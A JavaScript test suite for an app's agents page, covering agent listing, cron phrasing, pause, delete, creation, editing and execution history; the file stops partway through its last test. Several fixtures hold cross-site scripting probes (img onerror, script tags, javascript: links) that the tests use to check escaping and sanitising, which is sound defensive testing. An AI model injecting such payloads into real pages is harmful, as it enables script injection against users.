'use strict';
const { describe, it, before, after } = require('node:test');
const assert = require('node:assert/strict');
const { setup } = require('./harness');

let h;
let page;

before(async () => {
  h = await setup();
  page = await h.open('app.html', { bridgeDelayMs: null });
  await page.clock.install();
});
after(async () => { await h.teardown(); });

const GW = { gatewayUrl: 'http://127.0.0.1:9', token: 'id-token' };
const SIGNED_IN = {
  get_prereq_status: { value: { gateway_url: GW.gatewayUrl } },
  auth_get_token: { value: GW.token },
};

// A gateway answer of agent_api_call.
const reply = (body, status = 200) => ({ value: { status, body: typeof body === 'string' ? body : JSON.stringify(body) } });
const route = (method, path, answer) => ({ match: { method, path }, reply: answer });

async function pauseClock() {
  for (;;) {
    try {
      await page.clock.pauseAt((await page.evaluate(() => Date.now())) + 20);
      return;
    } catch (e) {
      if (!String(e.message).includes('to the past')) throw e;
    }
  }
}

async function settle() {
  for (let i = 0; i < 8; i++) await page.evaluate(() => Promise.resolve());
}

// Opens the agents page against a gateway that answers `routes` (method, path, answer) and
// an agent list; the clock stands still until a test lets time pass.
async function agents(list, routes = [], config = {}) {
  const rules = { agent_api_call: [route('GET', '/api/agents', reply(list)), ...routes] };
  await h.open('app.html#agents', { ...config, replies: { ...SIGNED_IN, ...(config.replies || {}) }, rules });
  await pauseClock();
  await page.waitForFunction(() => window.__stub.calls.some((c) => c.name === 'agent_api_call' && c.args.path === '/api/agents'));
  await settle();
  return page;
}

const gateway = async (method, path) => (await page.calls('agent_api_call'))
  .filter((c) => (!method || c.args.method === method) && (!path || c.args.path === path)).map((c) => c.args);
const sent = async (method, path) => (await gateway(method, path)).map((a) => (a.body === null ? null : JSON.parse(a.body)));
const addRoute = (method, path, answer) => page.evaluate(([m, p, a]) => window.__stub.setRule('agent_api_call', { method: m, path: p }, a), [method, path, answer]);
const toast = () => page.waitForSelector('.agent-toast').then((t) => t.textContent());
const waitToast = (text) => page.waitForFunction((t) => { const el = document.querySelector('.agent-toast'); return el && el.textContent === t; }, text);
const texts = (selector) => page.evaluate((s) => Array.from(document.querySelectorAll(s)).map((e) => e.textContent), selector);
const visible = (id) => page.isVisible('#' + id);
const click = (selector) => page.evaluate((s) => document.querySelector(s).click(), selector);

const HOUR = 3600 * 1000;

describe('agents list', () => {
  it('lists drafts first with the trigger phrases, names shown as text', async () => {
    const list = [
      { id: 'a1', name: '<img src=x onerror="window.__hit=1">Inbox', description: 'Sorts <b>mail</b>', status: 'active', trigger_type: 'cron',
        cron_expression: '0 8 1 * *', tool_categories: ['email', '<i>web</i>'], last_execution_at: new Date(Date.now() - 30 * 60000).toISOString() },
      { id: 'a2', name: '', status: 'paused', trigger_type: 'event', event_trigger: { service: 'slack', event_type: 'new_message', filter: 'ch:<ops>' } },
      { id: 'd1', name: 'Half done', status: 'draft' },
      { id: 'a3', name: 'Hook', trigger_type: 'webhook', status: 'active' },
      { id: 'a4', name: 'Plain', status: '', trigger_type: '' },
      { id: 'd2', name: 'Second draft', status: 'draft', description: 'Watch prices' },
      { id: 'a5', name: 'Odd event', trigger_type: 'event', event_trigger: { service: 'jira', event_type: 'ticket_moved' } },
    ];
    await agents(list);
    await page.waitForSelector('.agent-card');
    assert.equal(await page.textContent('#agents-count'), '7 agents');
    assert.deepEqual(await texts('.agent-card-name'), ['Half done', 'Second draft', '<img src=x onerror="window.__hit=1">Inbox',
      'Untitled Agent', 'Hook', 'Plain', 'Odd event']);
    assert.deepEqual(await texts('.agent-card-trigger'), ['Draft', 'Draft', '1st of month at 8:00 AM',
      'When Slack new message (ch:<ops>)', 'Webhook', 'Manual', 'When jira ticket_moved']);
    assert.deepEqual((await texts('.agent-card-desc')).slice(0, 3), ['Agent creation in progress. Tap to continue.', 'Watch prices', 'Sorts <b>mail</b>']);
    assert.deepEqual(await texts('.agent-card:nth-child(3) .agent-tag'), ['email', '<i>web</i>']);
    assert.equal(await page.textContent('.agent-card:nth-child(3) .agent-last-run'), 'Last run 30m ago');
    assert.deepEqual(await page.evaluate(() => Array.from(document.querySelectorAll('.agent-card')).map((c) =>
      Array.from(c.querySelectorAll('.agent-card-btn')).map((b) => b.textContent).join(' '))), [
      'Continue Delete', 'Continue Delete', 'Run Edit Pause Delete', 'Run Edit Resume Delete', 'Run Edit Pause Delete',
      'Run Edit Pause Delete', 'Run Edit Pause Delete']);
    assert.equal(await page.evaluate(() => document.querySelectorAll('#agents-list img, #agents-list b, #agents-list i').length), 0);
    assert.equal(await page.evaluate(() => window.__hit), undefined);
    assert.equal(await visible('agents-empty'), false);
  });

  it('counts one agent, and shows the empty state for no agents or an answer that is no list', async () => {
    await agents([{ id: 'x', name: 'Only' }]);
    await page.waitForFunction(() => document.getElementById('agents-count').textContent === '1 agent');
    for (const answer of [reply([]), reply('not json'), reply({ agents: [] }), reply({ error: 'down' }, 503), { error: 'HTTP request failed: refused' }]) {
      await h.open('app.html#agents', { replies: SIGNED_IN, rules: { agent_api_call: [route('GET', '/api/agents', answer)] } });
      await page.waitForSelector('#agents-empty:not(.hidden)');
      assert.equal(await page.textContent('#agents-count'), '');
      assert.match(await page.textContent('#agents-empty'), /No agents yet/);
    }
  });

  it('words schedules and times', async () => {
    await agents([]);
    const got = await page.evaluate(() => {
      const zone = new Intl.DateTimeFormat('en-US', { timeZone: 'America/New_York', timeZoneName: 'short' })
        .formatToParts(new Date()).find((p) => p.type === 'timeZoneName').value;
      const cases = [
        ['0 9 * * 1-5', 'America/New_York'], ['0 * * * *'], ['30 * * * *'], ['5 * * * *'], ['0 */6 * * *'], ['0 */1 * * *'],
        ['0 8 1 * *'], ['0 8 22 * *'], ['0 8 3 * *'], ['0 8 11 * *'], ['0 0 * * 0,6'], ['0 8 * * 1,3'], ['15 13 * * *'],
        ['0 12 * * 5'], ['0 9 * * 1,2,3,4,5'], ['0 8 * * 0-2,6'], ['0 8 * *'], ['0 8 * 6 *'], ['x 7 * * *'], ['0 8 * * *', 'Not/AZone'],
      ];
      return { zone, phrases: cases.map((c) => _agentCronToHuman(c[0], c[1])) };
    });
    assert.deepEqual(got.phrases, [
      `Weekdays at 9:00 AM ${got.zone}`, 'Every hour', 'Every hour at :30', 'Every hour at :05', 'Every 6 hours', 'Every hour',
      '1st of month at 8:00 AM', '22nd of month at 8:00 AM', '3rd of month at 8:00 AM', '11th of month at 8:00 AM',
      'Weekends at 12:00 AM', 'Mon, Wed at 8:00 AM', 'Daily at 1:15 PM', 'Friday at 12:00 PM', 'Weekdays at 9:00 AM',
      'Sun, Mon, Tue, Sat at 8:00 AM', '0 8 * *', '0 8 * 6 *', 'Daily at 7:00 AM', 'Daily at 8:00 AM']);
    assert.match(got.zone, /^(EST|EDT)$/);

    const now = Date.UTC(2026, 5, 15, 12);
    const times = await page.evaluate((n) => [0, 9, 10, 59, 60, 3599, 3600, 86399, 86400, 604799, 604800]
      .map((s) => _agentRelativeTime(new Date(n - s * 1000).toISOString(), n)).concat([_agentRelativeTime('', n), _agentRelativeTime(null, n)]), now);
    const weekAgo = await page.evaluate((n) => new Date(n - 604800000).toLocaleDateString(), now);
    assert.deepEqual(times, ['just now', 'just now', '10s ago', '59s ago', '1m ago', '59m ago', '1h ago', '23h ago', '1d ago', '6d ago', weekAgo, '', '']);
  });
});

describe('agent actions', () => {
  const ODD = 'a/b?c#d';
  const PATH = '/api/agents/a%2Fb%3Fc%23d';

  it('pauses, resumes and deletes with notices, the id encoded in the path', async () => {
    await agents([{ id: ODD, name: '<b>Odd</b>', status: 'active' }, { id: 'p1', name: 'Paused', status: 'paused' }], [
      route('POST', PATH + '/pause', reply({ ok: true })),
      route('POST', '/api/agents/p1/resume', reply({ error: 'Agent not found' }, 404)),
      route('DELETE', PATH, reply('Internal Server Error', 500)),
    ]);
    await page.waitForSelector('.agent-card');
    const loads = (await gateway('GET', '/api/agents')).length;
    await click('.agent-card:nth-child(1) .agent-card-btn:nth-child(3)');
    await waitToast('Agent paused');
    assert.equal(await page.evaluate(() => document.querySelector('.agent-toast').classList.contains('agent-toast-success')), true);
    await page.waitForFunction((n) => window.__stub.calls.filter((c) => c.args && c.args.path === '/api/agents').length === n + 1, loads);
    assert.deepEqual(await gateway('POST', PATH + '/pause'), [{ ...GW, method: 'POST', path: PATH + '/pause', body: null }]);
    assert.equal(await visible('agents-detail-view'), false, 'a button click is not a card click');

    await click('.agent-card:nth-child(2) .agent-card-btn:nth-child(3)');
    await waitToast('Resume failed: Agent not found');
    assert.equal(await page.evaluate(() => document.querySelector('.agent-toast').classList.contains('agent-toast-error')), true);
    assert.equal(await page.evaluate(() => document.querySelectorAll('.agent-toast').length), 1);
    await page.clock.runFor(4000);
    assert.equal(await page.evaluate(() => document.querySelectorAll('.agent-toast').length), 0);

    // delete: cancel, a click beside the box, then confirm
    await click('.agent-card:nth-child(1) .agent-card-btn:nth-child(4)');
    assert.equal(await page.textContent('.agent-confirm-title'), 'Delete \u201C<b>Odd</b>\u201D?');
    assert.equal(await page.textContent('.agent-confirm-text'), 'This will permanently remove the agent and all its execution history.');
    await click('.agent-confirm-cancel');
    await click('.agent-card:nth-child(1) .agent-card-btn:nth-child(4)');
    await page.mouse.click(5, 5);
    assert.equal(await page.evaluate(() => document.querySelectorAll('.agent-confirm-overlay').length), 0);
    assert.deepEqual(await gateway('DELETE'), []);
    await click('.agent-card:nth-child(1) .agent-card-btn:nth-child(4)');
    await click('.agent-card:nth-child(1) .agent-card-btn:nth-child(4)');
    assert.equal(await page.evaluate(() => document.querySelectorAll('.agent-confirm-overlay').length), 1);
    await click('.agent-confirm-delete');
    await waitToast('Delete failed: Request failed (HTTP 500)');
    await addRoute('DELETE', PATH, reply(''));
    await click('.agent-card:nth-child(1) .agent-card-btn:nth-child(4)');
    await click('.agent-confirm-delete');
    await waitToast('Agent deleted');
    assert.equal((await gateway('DELETE', PATH)).length, 2);
  });

  it('names the failure of the gateway access in the notice', async () => {
    const cases = [
      [{ replies: { agent_api_call: { error: 'HTTP request failed: connection refused' } } }, 'Pause failed: Could not reach gateway. Is it running?'],
      [{ replies: { auth_get_token: { value: null } } }, 'Pause failed: Not authenticated'],
      [{ replies: { get_prereq_status: { error: 'boom' } } }, 'Pause failed: Not authenticated'],
      [{ answer: reply({ message: 'Paused already' }, 409) }, 'Pause failed: Paused already'],
      [{ answer: reply([1, 2], 400) }, 'Pause failed: Request failed (HTTP 400)'],
    ];
    for (const [c, text] of cases) {
      await h.open('app.html#agents', { replies: { ...SIGNED_IN, ...(c.replies || {}) }, rules: { agent_api_call: c.answer ? [route('POST', '/api/agents/z/pause', c.answer)] : [] } });
      await settle();
      await page.evaluate(() => _agentSetPaused('z', true));
      assert.equal(await toast(), text);
    }
  });
});

// Picks a template by its name on the picker.
async function openTemplate(name) {
  await click('#agents-create-btn');
  await page.evaluate((n) => Array.from(document.querySelectorAll('.agent-template-card'))
    .find((c) => c.querySelector('.agent-template-name').textContent === n).click(), name);
}

// Presses a create button and answers the creation request it sent.
async function create(selector) {
  const n = (await gateway('POST', '/api/agents/generate')).length;
  await click(selector);
  await page.waitForFunction((c) => window.__stub.calls.filter((x) => x.args && x.args.path === '/api/agents/generate').length === c + 1, n);
  const bodies = await sent('POST', '/api/agents/generate');
  return bodies[n];
}

describe('creating agents', () => {
  it('offers the twelve templates and a custom card', async () => {
    await agents([]);
    await click('#agents-create-btn');
    assert.equal(await visible('agents-header'), false);
    const names = await texts('.agent-template-name');
    assert.equal(names.length, 13);
    assert.deepEqual([names[0], names[11], names[12]], ['Inbox Triage', 'Priority Alert Monitor', 'Custom Agent']);
    const badges = await texts('.agent-template-badge');
    assert.deepEqual([badges[0], badges[4], badges[10], badges[11]],
      ['\u{1F552} Weekdays at 8:00 AM', '\u{1F552} Manual', '\u{1F552} Friday at 5:00 PM', '\u{1F552} Every 2 hours']);
    await click('#agents-templates-back');
    assert.equal(await visible('agents-header'), true);
  });

  it('sends each template form as the gateway expects it', async () => {
    await agents([], [route('POST', '/api/agents/generate', reply({ id: 'new1' }))]);

    // the template's own schedule (Friday 17:00) is offered and kept
    await openTemplate('Weekly Report');
    assert.equal(await page.textContent('#agent-template-title'), '\u{1F4CA} Weekly Report');
    assert.equal(await page.inputValue('#agent-template-schedule-select'), '0 17 * * 5');
    assert.equal(await page.evaluate(() => { const s = document.getElementById('agent-template-schedule-select'); return s.options[s.selectedIndex].textContent; }), 'Friday at 5:00 PM');
    assert.equal(await page.inputValue('#agent-template-schedule-time'), '17:00');
    const weekly = await create('#agent-template-create');
    assert.deepEqual(Object.keys(weekly), ['name', 'description', 'trigger_type', 'cron_expression', 'timezone', 'tool_categories', 'template_id']);
    assert.deepEqual(weekly, {
      name: 'Weekly Report', description: 'Compile a weekly report from my email, Slack, and GitHub activity.',
      trigger_type: 'cron', cron_expression: '0 17 * * 5', timezone: weekly.timezone,
      tool_categories: ['email', 'outlook', 'github', 'slack'], template_id: 'weekly-report' });
    assert.ok(weekly.timezone);
    await waitToast('Agent created successfully!');
    assert.equal(await visible('agents-list-view'), true);

    // the hourly schedule ignores the time field
    await openTemplate('Priority Alert Monitor');
    assert.equal(await page.inputValue('#agent-template-schedule-select'), '0 */2 * * *');
    await page.fill('#agent-template-schedule-time', '13:45');
    assert.equal((await create('#agent-template-create')).cron_expression, '0 */2 * * *');

    // routing rules: only complete ones, after a blank line; every tool off sends an empty list
    await openTemplate('Inbox Triage');
    await page.selectOption('#agent-template-routing-rules .agent-routing-rule:nth-child(1) select', 'Urgent');
    await page.fill('#agent-template-routing-rules .agent-routing-rule:nth-child(1) input', '  boss@example.com ');
    await click('#agent-template-add-rule');
    await page.selectOption('#agent-template-routing-rules .agent-routing-rule:nth-child(2) select', 'Billing/Payment');
    await click('#agent-template-add-rule');
    await page.fill('#agent-template-routing-rules .agent-routing-rule:nth-child(3) input', 'x@example.com');
    await page.evaluate(() => document.querySelectorAll('#agent-template-tools .agent-tool-toggle.on').forEach((t) => t.click()));
    await page.fill('#agent-template-schedule-time', '06:05');
    const triage = await create('#agent-template-create');
    assert.equal(triage.description, 'Triage my inbox \u2014 categorize, prioritize, and surface what needs my attention.' +
      '\n\nEMAIL ROUTING RULES:\n- Urgent \u2192 forward to boss@example.com\n');
    assert.deepEqual(triage.tool_categories, []);
    assert.equal(triage.cron_expression, '5 6 * * 1-5');

    // a manual template hides the time; an empty name is refused with a shake
    await openTemplate('Meeting Prep');
    assert.equal(await page.inputValue('#agent-template-schedule-select'), 'manual');
    assert.equal(await page.isVisible('#agent-template-schedule-time'), false);
    await page.fill('#agent-template-name', '   ');
    const before = (await gateway('POST', '/api/agents/generate')).length;
    await click('#agent-template-create');
    assert.equal(await page.evaluate(() => document.getElementById('agent-template-name').classList.contains('agent-invalid')), true);
    await page.clock.runFor(600);
    assert.equal(await page.evaluate(() => document.getElementById('agent-template-name').classList.contains('agent-invalid')), false);
    assert.equal((await gateway('POST', '/api/agents/generate')).length, before);
    await page.fill('#agent-template-name', ' Prep ');
    const prep = await create('#agent-template-create');
    assert.deepEqual([prep.name, prep.trigger_type, 'cron_expression' in prep, 'event_trigger' in prep], ['Prep', 'manual', false, false]);
  });

  it('sends the custom form, with its delivery targets and event trigger', async () => {
    await agents([], [route('POST', '/api/agents/generate', reply({ id: 'c1' }))]);
    await openTemplate('Custom Agent');
    assert.equal(await page.inputValue('#agent-custom-schedule-select'), 'manual');
    assert.equal(await page.evaluate(() => document.activeElement.id), 'agent-custom-name');
    await click('#agent-custom-create');
    assert.deepEqual(await page.evaluate(() => ['agent-custom-name', 'agent-custom-instructions'].map((id) => document.getElementById(id).classList.contains('agent-invalid'))), [true, true]);
    assert.deepEqual(await gateway('POST', '/api/agents/generate'), []);

    await page.fill('#agent-custom-name', 'Night owl');
    await page.fill('#agent-custom-instructions', '  Summarise overnight mail  ');
    await page.selectOption('#agent-custom-schedule-select', '0 8 * * *');
    assert.equal(await page.isVisible('#agent-custom-schedule-time'), true);
    await page.fill('#agent-custom-schedule-time', '00:15');
    await page.click('label[for="agent-custom-delivery-whatsapp"]');
    await page.click('label[for="agent-custom-delivery-dashboard"]');
    await page.click('label[for="agent-custom-delivery-slack"]');
    assert.equal(await page.evaluate(() => document.activeElement.placeholder), '#channel-name');
    await page.keyboard.type(' #ops ');
    const owl = await create('#agent-custom-create');
    await waitToast('Agent created successfully!');
    assert.deepEqual(owl, {
      name: 'Night owl', description: 'Summarise overnight mail', trigger_type: 'cron', cron_expression: '15 0 * * *',
      timezone: owl.timezone,
      output_delivery: [{ channel: 'slack', to: '#ops' }, { channel: 'dashboard', to: 'dashboard' }] });

    await openTemplate('Custom Agent');
    await page.fill('#agent-custom-name', 'Mail watch');
    await page.fill('#agent-custom-instructions', 'Tell me about invoices');
    await page.selectOption('#agent-custom-schedule-select', 'event:new_email');
    assert.equal(await page.isVisible('#agent-custom-schedule-time'), false);
    assert.equal(await page.isVisible('#agent-custom-schedule-filter'), true);
    await page.evaluate(() => document.querySelector('#agent-custom-tools .agent-tool-toggle[data-tool="email"]').click());
    assert.equal(await page.isVisible('#agent-custom-tools .agent-tools-warning'), true, 'gmail is not connected');
    const watch = await create('#agent-custom-create');
    assert.deepEqual([watch.trigger_type, watch.event_trigger, watch.tool_categories, 'cron_expression' in watch],
      ['event', { service: 'gmail', event_type: 'new_email' }, ['email'], false]);
  });

  it('keeps the form on a refusal, and Create & Run Now starts a run in the detail view', async () => {
    await agents([], [
      route('POST', '/api/agents/generate', reply({ message: 'Schedule <b>invalid</b>' }, 422)),
      route('GET', '/api/agents/c9', reply({ id: 'c9', name: 'Fresh' })),
      route('GET', '/api/agents/c9/executions', reply([])),
    ]);
    await openTemplate('Slack Digest');
    await click('#agent-template-create-run');
    await waitToast('Creation failed: Schedule <b>invalid</b>');
    assert.equal(await visible('agents-template-form-view'), true);
    assert.deepEqual(await page.evaluate(() => { const b = document.getElementById('agent-template-create-run'); return [b.textContent, b.disabled]; }), ['Create & Run Now', false]);
    await addRoute('POST', '/api/agents/generate', reply({ id: 'c9' }));
    await click('#agent-template-create-run');
    await page.waitForFunction(() => document.getElementById('agent-detail-name').textContent === 'Fresh');
    assert.equal((await gateway('POST', '/api/agents/c9/execute')).length, 1);
    await page.waitForSelector('#agent-exec-running');
  });
});

describe('editing an agent', () => {
  const RECORD = {
    id: 'e1', name: 'Mail', description: 'Do X', status: 'active', trigger_type: 'cron', cron_expression: '30 7 * * 1,3', timezone: 'UTC',
    tool_categories: ['email'], output_delivery: [{ channel: 'dashboard', to: 'dashboard' }, { channel: 'email', to: 'me@example.com' }],
  };

  async function edit(record, routes = []) {
    await agents([record], [route('PUT', '/api/agents/' + record.id, reply({ ok: true })), ...routes]);
    await page.waitForSelector('.agent-card');
    await click('.agent-card .agent-card-btn:nth-child(2)');
    await page.waitForSelector('#agents-edit-view', { state: 'visible' });
  }

  async function save() {
    const n = (await gateway('PUT')).length;
    await click('#agent-edit-save');
    await page.waitForFunction((c) => window.__stub.calls.filter((x) => x.args && x.args.method === 'PUT').length === c + 1, n);
    const bodies = await sent('PUT');
    return bodies[bodies.length - 1];
  }

  it('saves a name change without regenerating, keeping a schedule no option stands for', async () => {
    await edit(RECORD);
    assert.equal(await page.inputValue('#agent-edit-schedule-select'), '30 7 * * 1,3');
    assert.equal(await page.inputValue('#agent-edit-schedule-time'), '07:30');
    // unchecking and checking a target again with the same text is no change
    await page.click('label[for="agent-edit-delivery-email"]');
    await page.click('label[for="agent-edit-delivery-email"]');
    await page.fill('#agent-edit-name', 'Mail 2');
    const body = await save();
    assert.deepEqual(body, { name: 'Mail 2', description: 'Do X', tool_categories: ['email'], output_delivery: [
      { channel: 'email', to: 'me@example.com' }, { channel: 'dashboard', to: 'dashboard' }], trigger_type: 'cron', cron_expression: '30 7 * * 1,3' });
    assert.deepEqual(await gateway('POST', '/api/agents/generate'), []);
    await waitToast('Agent updated successfully!');
    assert.equal(await visible('agents-list-view'), true);
  });

  it('regenerates when the instructions or the targets change, with the proposed tools when none is on', async () => {
    await edit(RECORD, [route('POST', '/api/agents/generate', reply({ system_prompt: 'SP', user_prompt_template: 'UP', tool_categories: ['outlook'] }))]);
    await page.fill('#agent-edit-instructions', ' Do Y ');
    await page.evaluate(() => document.querySelector('#agent-edit-tools .agent-tool-toggle.on').click());
    const body = await save();
    const [gen] = await sent('POST', '/api/agents/generate');
    assert.deepEqual(gen, { name: 'Mail', description: 'Do Y', trigger_type: 'cron', cron_expression: '30 7 * * 1,3', timezone: gen.timezone,
      generate_only: true, output_delivery: [{ channel: 'email', to: 'me@example.com' }, { channel: 'dashboard', to: 'dashboard' }] });
    assert.deepEqual(body, { name: 'Mail', description: 'Do Y', system_prompt: 'SP', user_prompt_template: 'UP', tool_categories: ['outlook'],
      output_delivery: gen.output_delivery, trigger_type: 'cron', cron_expression: '30 7 * * 1,3' });

    await edit(RECORD, [route('POST', '/api/agents/generate', reply({ error: 'model busy' }, 503))]);
    await page.fill('#agent-edit-delivery-email ~ .agent-delivery-target', 'other@example.com');
    await click('#agent-edit-save');
    await waitToast('Update failed: model busy');
    assert.deepEqual(await gateway('PUT'), []);
    assert.equal(await visible('agents-edit-view'), true);
    assert.equal(await page.textContent('#agent-edit-save'), 'Save Changes');
  });

  it('keeps triggers that the form does not offer', async () => {
    const cases = [
      [{ trigger_type: 'event', event_trigger: { service: 'slack', event_type: 'new_message', filter: '#ops' } },
        'event:new_message', { trigger_type: 'event', event_trigger: { service: 'slack', event_type: 'new_message', filter: '#ops' } }],
      [{ trigger_type: 'event', event_trigger: { service: 'gmail', event_type: 'new_email' } },
        'event:new_email', { trigger_type: 'event', event_trigger: { service: 'gmail', event_type: 'new_email' } }],
      [{ trigger_type: 'webhook' }, 'webhook', { trigger_type: 'webhook' }],
      [{ trigger_type: 'cron', cron_expression: '0 0 * * *' }, '0 8 * * *', { trigger_type: 'cron', cron_expression: '0 0 * * *' }],
      [{ trigger_type: 'cron', cron_expression: '0 9 * * 1-5' }, '0 8 * * 1-5', { trigger_type: 'cron', cron_expression: '0 9 * * 1-5' }],
      [{ trigger_type: 'cron', cron_expression: '0 */2 * * *' }, '0 */2 * * *', { trigger_type: 'cron', cron_expression: '0 */2 * * *' }],
      [{ trigger_type: 'cron', cron_expression: '*/15 9-17 * * 1-5' }, '*/15 9-17 * * 1-5', { trigger_type: 'cron', cron_expression: '*/15 9-17 * * 1-5' }],
      [{ trigger_type: 'manual' }, 'manual', { trigger_type: 'manual' }],
    ];
    for (const [trigger, option, expected] of cases) {
      await edit({ id: 't1', name: 'T', description: 'D', ...trigger });
      assert.equal(await page.inputValue('#agent-edit-schedule-select'), option, JSON.stringify(trigger));
      const body = await save();
      const got = { trigger_type: body.trigger_type };
      if ('cron_expression' in body) got.cron_expression = body.cron_expression;
      if ('event_trigger' in body) got.event_trigger = body.event_trigger;
      assert.deepEqual(got, expected);
    }
    // switching an event agent to manual drops its event
    await edit({ id: 't1', name: 'T', description: 'D', trigger_type: 'event', event_trigger: { service: 'gmail', event_type: 'new_email' } });
    await page.selectOption('#agent-edit-schedule-select', 'manual');
    const body = await save();
    assert.deepEqual([body.trigger_type, 'event_trigger' in body, 'cron_expression' in body], ['manual', false, false]);
  });
});

const AGENT = {
  id: 'd/1', name: 'Digest', description: 'Daily digest', status: 'paused', trigger_type: 'event',
  event_trigger: { service: 'gmail', event_type: 'new_email', filter: 'from:boss' }, tool_categories: ['email'],
  limits: { max_tool_calls: 20, timeout_seconds: 0 }, output_delivery: [{ channel: 'email', to: 'a@example.com' }, { channel: 'dashboard', to: 'dashboard' }],
  stats: { run_count: 3, total_tool_calls: 9, last_run_duration_ms: 1234, consecutive_failures: 2 },
};
const DPATH = '/api/agents/d%2F1';
const RESULT = '# Done\n\nFirst line\nsecond line\n\nSee [the report](https://example.com/r) and [this](javascript:window.__hit=1).\n' +
  '<script>window.__hit=2</script><img src="x" onerror="window.__hit=3"><a href="#" onclick="window.__hit=4">x</a>\nline two';
const EXECS = [
  { id: 'x1', status: 'completed', started_at: new Date(Date.now() - 2 * HOUR).toISOString(), final_text: RESULT },
  { id: 'x2', status: 'failed', started_at: new Date(Date.now() - 3 * HOUR).toISOString(), error: '<b>boom</b> | bad' },
  { id: 'x3', status: 'timeout', started_at: new Date(Date.now() - 4 * HOUR).toISOString() },
  { id: 'x4', status: 'queued' },
];

async function detail(execs = EXECS, routes = []) {
  await agents([AGENT], [route('GET', DPATH, reply(AGENT)), route('GET', DPATH + '/executions', reply(execs)), ...routes]);
  await page.waitForSelector('.agent-card');
  await click('.agent-card');
  await page.waitForFunction(() => document.getElementById('agent-detail-name').textContent === 'Digest');
  await settle();
}

describe('agent detail', () => {
  it('shows settings, statistics and executions, answers rendered safely', async () => {
    await detail();
    assert.equal(await visible('agents-header'), false);
    assert.deepEqual(await page.evaluate(() => ['agent-detail-status', 'agent-detail-desc', 'agent-detail-trigger', 'agent-detail-event',
      'agent-detail-limits', 'agent-stat-runs', 'agent-stat-tools', 'agent-stat-duration', 'agent-stat-failures', 'agent-detail-fail-warning',
      'agent-detail-pause'].map((id) => document.getElementById(id).textContent)), ['paused', 'Daily digest', 'When Gmail new email arrives (from:boss)',
      'Service: Gmail \u00B7 Event: new_email \u00B7 Filter: from:boss', 'Max 20 tool calls', '3', '9', '1.2s', '2',
      'This agent has failed 2 time(s) consecutively. It will pause after 5.', 'Resume']);
    assert.deepEqual(await texts('#agent-detail-delivery .agent-tag'), ['email: a@example.com', 'dashboard']);
    assert.equal(await page.evaluate(() => document.getElementById('agent-stat-failures-box').classList.contains('warning')), true);
    assert.deepEqual(await texts('.agent-exec-status'), ['\u2713 Completed', '\u2717 Failed', '\u23F1 Timed out', '? queued']);
    assert.deepEqual(await texts('.agent-exec-time'), ['2h ago', '3h ago', '4h ago', '']);
    assert.equal((await texts('.agent-exec-preview'))[1], '<b>boom</b> \u00B7 bad');
    assert.match((await texts('.agent-exec-preview'))[0], /^Done First line second line See \[the report\]/);

    // the failed run's error is text; the completed run's answer is sanitised Markdown
    await click('.agent-exec-entry:nth-child(2)');
    assert.equal(await page.textContent('.agent-exec-entry:nth-child(2) .agent-exec-error'), '<b>boom</b> | bad');
    assert.equal(await page.evaluate(() => document.querySelectorAll('#agent-exec-list b').length), 0);
    await click('.agent-exec-entry:nth-child(1)');
    assert.equal(await page.textContent('.agent-exec-entry:nth-child(1) .agent-exec-arrow'), '\u25B2');
    const result = await page.evaluate(() => {
      const r = document.querySelector('.agent-exec-result');
      return { h1: r.querySelector('h1') && r.querySelector('h1').textContent, br: r.querySelectorAll('br').length,
        scripts: r.querySelectorAll('script').length, handlers: r.querySelectorAll('[onerror], [onclick]').length,
        hrefs: Array.from(r.querySelectorAll('a')).map((a) => a.getAttribute('href')) };
    });
    assert.equal(result.h1, 'Done');
    assert.ok(result.br >= 1, 'single line feeds become line breaks');
    assert.deepEqual([result.scripts, result.handlers], [0, 0]);
    assert.ok(!result.hrefs.some((h) => /^javascript:/i.test(h || '')), JSON.stringify(result.hrefs));
    await page.click('.agent-exec-result a[href="https://example.com/r"]');
    await page.waitForCall('open_url');
    assert.deepEqual((await page.calls('open_url')).map((c) => c.args), [{ url: 'https://example.com/r' }]);
    for (const a of await page.$$('.agent-exec-result a:not([href^="https"])')) await a.click();
    await settle();
    assert.equal((await page.calls('open_url')).length, 1);
    assert.equal(await page.evaluate(() => [window.__hit, location.hash]).then((v) => JSON.stringify(v)), JSON.stringify([null, '#agents']));
    await click('.agent-exec-entry:nth-child(1) .agent-exec-head');
    assert.equal(await page.isVisible('.agent-exec-result'), false);
  });

  it('shows an answer as escaped text when the Markdown renderer is missing', async () => {
    h.override('marked.umd.js', '/* missing */');
    try {
      await detail([{ id: 'x1', status: 'completed', final_text: '**bold** <img src=x onerror="window.__hit=1">\nnext' }]);
      await click('.agent-exec-entry');
      assert.deepEqual(await page.evaluate(() => { const r = document.querySelector('.agent-exec-result');
        return [r.querySelectorAll('p').length, r.querySelectorAll('br').length, r.querySelectorAll('img, strong').length, r.textContent]; }),
      [1, 1, 0, '**bold** <img src=x onerror="window.__hit=1">next']);
    } finally {
      h.overrides.delete('/marked.umd.js');
    }
  });

  it('shows the empty and failure texts of the history', async () => {
    await detail([]);
    assert.equal(await page.textContent('#agent-exec-empty'), 'No executions yet. Click \u201CRun Now\u201D to test your agent.');
    await addRoute('GET', DPATH + '/executions', reply({ error: 'gone' }, 500));
    await page.evaluate(() => _agentLoadExecutions('d/1'));
    assert.equal(await page.textContent('#agent-exec-empty'), 'Failed to load execution history');
    await addRoute('GET', DPATH, reply({ id: 'd/1', name: '', stats: { last_run_duration_ms: 0 } }));
    await addRoute('GET', DPATH + '/executions', reply('not json'));
    await page.evaluate(() => _agentShowDetail('d/1'));
    await page.waitForFunction(() => document.getElementById('agent-detail-name').textContent === 'Untitled');
    await settle();
    assert.equal(await page.textContent('#agent-exec-empty'), 'No executions yet. Click \u201CRun Now\u201D to test your agent.');
    assert.equal(await page.textContent('#agent-stat-duration'), '--');
    assert.equal(await visible('agent-detail-fail-warning'), false);
    assert.equal(await page.textContent('#agent-detail-status'), 'active');
  });

  it('follows a run: discovery after 2 s, status every 10 s, the history reloaded when it ends', async () => {
    await detail([EXECS[0]], [route('POST', DPATH + '/execute', reply({ started: true }))]);
    await click('#agent-detail-run');
    await page.waitForSelector('#agent-exec-running');
    assert.equal(await toast(), 'Starting execution...');
    assert.equal(await page.textContent('.agent-exec-running-label'), 'Running...');
    assert.deepEqual(await gateway('POST', DPATH + '/execute'), [{ ...GW, method: 'POST', path: DPATH + '/execute', body: null }]);
    const reads = async () => (await gateway('GET', DPATH + '/executions')).length;
    const first = await reads();
    await page.clock.runFor(1900);
    assert.equal(await reads(), first);
    await page.clock.runFor(100);
